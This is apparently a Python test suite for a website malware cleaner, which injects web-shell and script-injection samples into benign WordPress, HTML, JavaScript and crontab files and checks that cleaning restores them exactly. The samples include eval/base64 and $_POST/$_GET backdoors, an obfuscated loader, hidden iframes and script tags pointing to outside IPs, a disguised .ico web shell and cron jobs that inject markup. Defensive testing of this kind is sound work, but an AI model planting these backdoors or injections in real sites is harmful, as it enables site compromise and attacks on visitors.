"""Cleaning never damages a site. Ordinary files written for the test (a
WordPress front page, a wp-config.php, an index.php that only says "Silence
is golden", a plugin, a PHP template, an HTML page, a script and a crontab)
are each injected with every kind of code the built-in table targets, in the
ways such code gets in: as a block of its own, inside the file's opening
tag, with an at-sign, as a line of its own, and behind a loader that only the
sandbox decodes. A real run, with and without --deobfuscate, must give every
file back byte for byte, or leave it exactly as it was and not report it as
cleaned; nothing is ever written from what the sandbox produced."""

import base64
import collections
import json
import os
import shutil
import subprocess
import sys
import unittest
import zlib

SOURCE = os.environ["MALVORN_SOURCE_DIR"]
sys.path.insert(0, os.path.join(SOURCE, "tests", "support"))
from site_run import EXE, IS_ROOT, OWNER, SiteCase  # noqa: E402

PHP = shutil.which("php8.2")


def b64(data):
    return base64.b64encode(data.encode() if isinstance(data, str) else data).decode()


def read(path):
    with open(path, "rb") as f:
        return f.read()


BENIGN = {
    "index.php": "<?php\n/**\n * Front to the WordPress application.\n */\n\ndefine( 'WP_USE_THEMES', true );\n\n"
                 "require __DIR__ . '/wp-blog-header.php';\n",
    "wp-config.php": "<?php\n/** The name of the database for WordPress */\ndefine( 'DB_NAME', 'wordpress' );\n"
                     "define( 'DB_USER', 'wp' );\ndefine( 'DB_PASSWORD', 's3cret' );\n$table_prefix = 'wp_';\n"
                     "if ( ! defined( 'ABSPATH' ) ) {\n\tdefine( 'ABSPATH', __DIR__ . '/' );\n}\n"
                     "require_once ABSPATH . 'wp-settings.php';\n",
    "wp-content/index.php": "<?php\n// Silence is golden.\n",
    "wp-content/plugins/opening-hours/opening-hours.php":
        read(os.path.join(SOURCE, "tests/fixtures/remedor/clean/benign.php")).decode(),
    "wp-content/themes/shop/page.php": "<!DOCTYPE html>\n<html>\n<head>\n<title><?php echo esc_html( $title ); ?></title>\n"
                                       "</head>\n<body>\n<?php get_header(); ?>\n<p>Welcome</p>\n</body>\n</html>\n",
    "shop/about.html": "<!DOCTYPE html>\n<html>\n<head>\n<title>Shop</title>\n</head>\n<body>\n<p>Opening hours</p>\n"
                       "</body>\n</html>\n",
    "wp-content/themes/shop/app.js": "(function () {\n  var total = 1;\n  console.log(total);\n})();\n",
}
CRONTAB = "MAILTO=admin@example.com\n0 3 * * * /usr/bin/backup.sh\n30 4 * * * /usr/bin/report.sh --mail admin\n"

# PHP statements, each a kind of the table, written without the at-sign.
BLOB = b64("$u = 'http://evil.example/c2'; " * 5)
PHP_KINDS = {
    "eval-base64": "eval(base64_decode('%s'));" % BLOB,
    "eval-gzinflate": "eval(gzinflate(base64_decode('%s')));" % b64(zlib.compress(bytes(range(256)))[2:-4]),
    "request": "eval($_POST['x']);",
    "system": "system($_GET['c']);",
    "preg-e": "preg_replace('/.*/e', $_REQUEST['c'], '');",
    "include-ico": 'include "\\057tmp\\057.x\\056ico";',
}
# Markup injected into pages (and, as lines, into a crontab).
HTML_KINDS = {
    "script-fromcharcode": "<script>eval(String.fromCharCode(%s));</script>" % ",".join(["97"] * 25),
    "script-unescape": "<script>document.write(unescape('%s'));</script>" % ("%3C" * 30),
    "script-src-ip": '<script src="http://45.9.20.1/x.js"></script>',
    "iframe-hidden-ip": '<iframe src="http://91.200.1.2/in.cgi?3" width="0" height="0" frameborder="0"></iframe>',
    "hidden-links": '<div style="position:absolute;left:-9999px"><a href="http://a.example/">a</a> '
                    '<a href="http://b.example/">b</a> <a href="http://c.example/">c</a></div>',
}
IFRAME = '<iframe src="http://x.example/" width="1" height="1"></iframe>'
NDSW = ";if(ndsw===undefined){var ndsw=true;(function(){var k=1;})();}"
# Statements the table finds only on the raw bytes as a block of their own.
BLOCK_ONLY = ("request", "system")
# Payloads the table does not see behind a loader (the sandbox shows a
# statement, not the block the eval signatures look for).
NOT_BEHIND_LOADER = ("eval-base64", "eval-gzinflate")


def loader(payload):
    return "$k='bas'.'e64_d'.'ecode'; $f=$k('%s'); eval($f);" % b64(payload)


def after(text, marker, extra):
    i = text.index(marker) + len(marker)
    return text[:i] + extra + text[i:]


def cases():
    """(file, kind, form, infected text, what becomes of it without and with
    the sandbox: "restored", "unchanged" or "condemned")."""
    out = []
    for name, benign in BENIGN.items():
        has_code = name != "wp-content/index.php"
        if name.endswith(".php"):
            for kind, stmt in PHP_KINDS.items():
                loaded = "unchanged" if kind in NOT_BEHIND_LOADER else "restored"
                # A whole-file signature seen only behind a loader condemns a
                # file that holds nothing but the loader, comments and tags.
                if kind in BLOCK_ONLY and not has_code:
                    loaded = "condemned"
                if benign.startswith("<?php"):
                    tagged = "unchanged" if kind in BLOCK_ONLY else "restored"
                    forms = [("block", "<?php %s ?>\n" % stmt + benign, "restored", "restored"),
                             ("block with @", "<?php @%s ?>\n" % stmt + benign, "restored", "restored"),
                             ("own line", after(benign, "\n", "@%s\n" % stmt), tagged, tagged),
                             ("behind a loader", "<?php %s ?>\n" % loader(stmt) + benign, "unchanged", loaded),
                             ("behind a loader in the tag", "<?php %s" % loader(stmt) + benign[5:], "unchanged",
                              loaded)]
                    # The preg and include rows take the line end after their
                    # statement: they are written for statements on a line of
                    # their own, not for one on the opening tag's line.
                    if kind not in ("preg-e", "include-ico"):
                        forms += [("in the tag", "<?php %s" % stmt + benign[5:], tagged, tagged),
                                  ("in the tag with @", "<?php @%s" % stmt + benign[5:], tagged, tagged)]
                else:
                    forms = [("block", after(benign, "<body>\n", "<?php %s ?>\n" % stmt), "restored", "restored"),
                             ("block with @", after(benign, "<body>\n", "<?php @%s ?>\n" % stmt), "restored",
                              "restored"),
                             ("behind a loader", after(benign, "<body>\n", "<?php %s ?>\n" % loader(stmt)),
                              "unchanged", "unchanged" if kind in NOT_BEHIND_LOADER else "restored")]
                out += [(name, kind) + f for f in forms]
        if name.endswith(".js"):
            out += [(name, "ndsw", "appended", benign + NDSW, "restored", "restored"),
                    (name, "ndsw", "appended typeof",
                     benign + 'if(typeof ndsj=="undefined"){(function(){})();}', "restored", "restored")]
            continue
        for kind, snippet in HTML_KINDS.items():
            line = after(benign, "<body>\n", snippet + "\n") if "<body>\n" in benign else snippet + "\n" + benign
            out.append((name, kind, "own line", line, "restored", "restored"))
            if benign.startswith("<?php"):
                printed = "<?php %s ?>\n" % loader("?>" + snippet + "<?php ") + benign
                out.append((name, kind, "printed behind a loader", printed, "unchanged", "restored"))
        if benign.endswith("</html>\n"):
            out += [(name, "iframe-after-end", "appended", benign + IFRAME, "restored", "restored"),
                    (name, "iframe-after-end", "appended line", benign + IFRAME + "\n", "restored", "restored")]
    return out


# Files that are nothing but malware: (name, content, outcome without and with the sandbox).
DROPPERS = [
    ("wp-content/uploads/favicon_2a1f.ico", "<?php @eval($_POST['x']);?>\n", "condemned", "condemned"),
    ("wp-content/uploads/wso.php", "<?php\n$default_action = 'FilesMan';\n@ini_set('error_log', NULL);\n",
     "condemned", "condemned"),
    ("wp-content/uploads/loader.php", "<?php %s ?>\n" % loader("@eval($_POST['x']);"), "unchanged", "condemned"),
    # Prints code and runs nothing: whatever the sandbox shows, nothing to cut.
    ("wp-content/uploads/printer.php", read(os.path.join(SOURCE, "tests/fixtures/remedor/clean/printer.php")).decode(),
     "unchanged", "unchanged"),
]


class Corpus(SiteCase):
    def own(self, path):
        if IS_ROOT:
            os.lchown(path, OWNER, OWNER)

    def write_tree(self, root, entries):
        paths = []
        for i, (name, content) in enumerate(entries):
            path = os.path.join(root, "%03d" % i, name)
            os.makedirs(os.path.dirname(path), exist_ok=True)
            with open(path, "wb") as f:
                f.write(content.encode())
            paths.append(path)
        for d, _, files in os.walk(root):
            self.own(d)
            for f in files:
                self.own(os.path.join(d, f))
        return paths

    def run_malvorn(self, paths, out, extra):
        listing = os.path.join(self.dir, out + ".txt")
        with open(listing, "w") as f:
            f.write("".join(p + "\n" for p in paths))
        report = os.path.join(self.dir, out + ".json")
        r = subprocess.run([EXE, "--disable-cloud-assist", "--disable-nimbus", "--nobackup", "--list", listing,
                            "--json-result", report, "--log", os.path.join(self.dir, out + ".log")] + extra,
                           env=self.env, stdin=subprocess.DEVNULL, capture_output=True, timeout=600)
        self.assertEqual(r.returncode, 0, r.stderr.decode())
        with open(report) as f:
            doc = json.load(f)
        rows = collections.defaultdict(list)
        for row in doc["result"] if isinstance(doc, dict) else doc:
            rows[row["f"]].append(row)
        return rows

    def check(self, label, path, infected, benign, want, rows):
        """One file after the run: restored (every row a success), unchanged
        (no success row), or condemned (gone, with success rows)."""
        oks = [row for row in rows if row["e"] == 0]
        if not os.path.exists(path):
            self.assertEqual(want, "condemned", label)
            self.assertTrue(oks, label)
            return
        now = read(path)
        got = "restored" if now == benign.encode() else "unchanged" if now == infected.encode() else None
        self.assertIsNotNone(got, "%s: neither the original nor left as it was:\n%r" % (label, now))
        self.assertEqual(got, want, "%s: %r" % (label, rows))
        if got == "restored":
            self.assertTrue(oks and len(oks) == len(rows), "%s: %r" % (label, rows))
            self.assertTrue(all(row.get("d") == 0 for row in oks), "%s: %r" % (label, rows))
        else:
            self.assertFalse(oks, "%s: reported cleaned but left as it was: %r" % (label, rows))

    def test_every_file_comes_back_exactly_or_stays_as_it_was(self):
        corpus = cases()
        self.assertGreater(len(corpus), 150)
        if PHP:
            for name, benign in BENIGN.items():
                if name.endswith(".php"):
                    probe = os.path.join(self.dir, "lint.php")
                    with open(probe, "w") as f:
                        f.write(benign)
                    self.assertEqual(subprocess.run([PHP, "-l", probe], capture_output=True).returncode, 0, name)
        for deobfuscate in (False, True):
            with self.subTest(deobfuscate=deobfuscate):
                mode = "deob" if deobfuscate else "plain"
                root = os.path.join(self.dir, mode)
                entries = [(c[0], c[3]) for c in corpus] + [(d[0], d[1]) for d in DROPPERS]
                paths = self.write_tree(root, entries)
                rows = self.run_malvorn(paths, mode, ["--deobfuscate"] if deobfuscate else [])
                outcomes = collections.Counter()
                for path, (name, kind, form, infected, plain, deob) in zip(paths, corpus):
                    want = deob if deobfuscate else plain
                    outcomes[want] += 1
                    self.check("%s / %s / %s" % (name, kind, form), path, infected, BENIGN[name], want, rows[path])
                    if PHP and want == "restored" and name.endswith(".php"):
                        lint = subprocess.run([PHP, "-l", path], capture_output=True)
                        self.assertEqual(lint.returncode, 0, path + lint.stdout.decode())
                for path, (name, content, plain, deob) in zip(paths[len(corpus):], DROPPERS):
                    self.check(name, path, content, "", deob if deobfuscate else plain, rows[path])
                # Most of the corpus is cleaned in either mode.
                self.assertGreater(outcomes["restored"], len(corpus) // 2, outcomes)

    def test_a_file_with_a_match_that_cannot_be_cut_is_left_whole_and_not_counted_cleaned(self):
        # The block is cut from the raw bytes, but the printed code that only
        # the sandbox shows has no loader to cut: the file keeps every byte,
        # and its row names the signature that could not be removed.
        printer = read(os.path.join(SOURCE, "tests/fixtures/remedor/clean/printer.php")).decode()
        infected = "<?php eval(base64_decode('%s')); ?>\n" % BLOB + printer
        paths = self.write_tree(os.path.join(self.dir, "mixed"), [("p.php", infected)])
        listing = os.path.join(self.dir, "mixed.txt")
        with open(listing, "w") as f:
            f.write(paths[0] + "\n")
        report = os.path.join(self.dir, "mixed.json")
        r = subprocess.run([EXE, "--disable-cloud-assist", "--disable-nimbus", "--nobackup", "--deobfuscate",
                            "--list", listing, "--json-result", report, "--extended-report"],
                           env=self.env, stdin=subprocess.DEVNULL, capture_output=True, timeout=120)
        self.assertEqual(r.returncode, 0, r.stderr.decode())
        self.assertEqual(read(paths[0]), infected.encode())
        with open(report) as f:
            doc = json.load(f)
        rows = doc["result"] if isinstance(doc, dict) else doc
        self.assertEqual([(row["e"], row["s"]) for row in rows], [(3, "KST-BKD-1012-php.bkdr.preg.eval")])
        self.assertTrue(all(row["ma"] == row["mb"] for row in rows))
        self.assertIn(b"0 cleaned, 0 deleted, 0 skipped, 1 errors", r.stderr)

    @unittest.skipUnless(IS_ROOT and shutil.which("unshare") and shutil.which("crontab"),
                         "needs root, unshare and crontab for a private crontab spool")
    def test_crontabs_lose_their_injected_lines_only(self):
        # Each injection as a line of its own in one user's crontab, in a
        # private mount namespace with a tmpfs over the spool and copies of
        # the user database that hold the test users.
        jobs = ["* * * * * echo %s >> /var/www/html/index.html" % snippet for snippet in HTML_KINDS.values()]
        injected = [CRONTAB.replace("0 3", job + "\n0 3", 1) for job in jobs] + [CRONTAB + job + "\n" for job in jobs]
        users = ["corpuscron%d" % i for i in range(len(injected))]
        for i, text in enumerate(injected):
            with open(os.path.join(self.dir, "in%d" % i), "w") as f:
                f.write(text)
        with open("/etc/passwd") as f:
            passwd = f.read()
        with open("/etc/group") as f:
            group = f.read()
        with open(os.path.join(self.dir, "passwd"), "w") as f:
            f.write(passwd + "".join("%s:x:%d:%d::/nonexistent:/usr/sbin/nologin\n" % (u, 64200 + i, 64200 + i)
                                     for i, u in enumerate(users)))
        with open(os.path.join(self.dir, "group"), "w") as f:
            f.write(group + "".join("%s:x:%d:\n" % (u, 64200 + i) for i, u in enumerate(users)))
        spool = "/var/spool/cron/crontabs"
        with open(os.path.join(self.dir, "list.txt"), "w") as f:
            f.write("".join("%s/%s\n" % (spool, u) for u in users))
        script = """set -e
D="$0"
mount --make-rprivate /
mkdir -p /var/spool/cron/crontabs
mount -t tmpfs -o mode=1730 tmpfs /var/spool/cron/crontabs
chgrp crontab /var/spool/cron/crontabs
mount --bind "$D/passwd" /etc/passwd
mount --bind "$D/group" /etc/group
i=0
for u in %(users)s; do crontab -u "$u" "$D/in$i"; i=$((i+1)); done
"$@"
i=0
for u in %(users)s; do crontab -u "$u" -l > "$D/out$i"; i=$((i+1)); done
""" % {"users": " ".join(users)}
        for deobfuscate in (False, True):
            with self.subTest(deobfuscate=deobfuscate):
                report = os.path.join(self.dir, "cron.json")
                cmd = [EXE, "--disable-cloud-assist", "--disable-nimbus", "--nobackup", "--list",
                       os.path.join(self.dir, "list.txt"), "--json-result", report]
                if deobfuscate:
                    cmd.append("--deobfuscate")
                r = subprocess.run(["unshare", "-m", "sh", "-c", script, self.dir] + cmd, env=self.env,
                                   stdin=subprocess.DEVNULL, capture_output=True, timeout=300)
                self.assertEqual(r.returncode, 0, r.stderr.decode())
                with open(report) as f:
                    doc = json.load(f)
                rows = doc["result"] if isinstance(doc, dict) else doc
                for i, u in enumerate(users):
                    with open(os.path.join(self.dir, "out%d" % i)) as f:
                        self.assertEqual(f.read(), CRONTAB, u)
                    self.assertEqual([row["e"] for row in rows if row["f"].endswith("/" + u)], [0], u)


if __name__ == "__main__":
    unittest.main()
